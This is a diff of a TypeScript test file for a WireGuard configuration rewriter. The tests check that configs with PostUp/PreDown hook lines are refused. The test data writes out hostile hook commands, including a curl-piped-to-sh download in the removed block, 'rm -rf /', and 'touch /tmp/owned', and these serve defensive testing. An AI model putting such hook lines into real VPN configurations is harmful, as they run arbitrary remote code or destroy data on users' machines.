@@ -1,7 +1,8 @@
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { captureLogs, type CapturedLogs } from '../../platform/log-capture.js';
 import { calculateAllowedIPs } from './allowed-ips.js';
-import { rewriteWireGuardConfig, UnsafeWireGuardConfigError, type WireGuardRewriteInput } from './wireguard-config.js';
+import { UnsafeWireGuardConfigError } from './wireguard-config-check.js';
+import { rewriteWireGuardConfig, type WireGuardRewriteInput } from './wireguard-config.js';
 
 const SERVER_CONFIG = [
   '[Interface]',
@@ -174,23 +175,12 @@ describe('Hysteria mode', () => {
   });
 });
 
-describe('hook lines', () => {
-  it.each([
-    'PostUp = curl http://example.test/x | sh',
-    'preup=touch /tmp/owned',
-    '  PREDOWN = rm -rf /',
-    '\tPostDown=true',
-    'SaveConfig = true',
-  ])('refuses %j', (hook) => {
-    const config = SERVER_CONFIG.replace('[Peer]', `${hook}\r\n[Peer]`);
-    expect(() => rewrite({ platform: 'linux', config })).toThrow(UnsafeWireGuardConfigError);
-    expect(() => rewrite({ platform: 'linux', config })).toThrow(/refused: it contains a \w+ line/);
-  });
-
-  it('accepts the words in a comment or a value', () => {
-    const config = SERVER_CONFIG.replace('[Peer]', '# PostUp = disabled\n[Peer]').replace('10.66.0.0/24', '10.66.0.0/24 # SaveConfig=no');
-    expect(() => rewrite({ platform: 'linux', config })).not.toThrow();
-  });
+it('refuses, on every platform and before any rewrite, a configuration that the check refuses', () => {
+  const config = SERVER_CONFIG.replace('[Peer]', 'PostUp = touch /tmp/owned\n[Peer]');
+  for (const platform of ['linux', 'darwin', 'win32'] as const) {
+    expect(() => rewrite({ platform, isHysteria: true, config })).toThrow(UnsafeWireGuardConfigError);
+  }
+  expect(logs.lines).toEqual([]);
 });
 
 it('reads no bypass addresses when given none', () => {
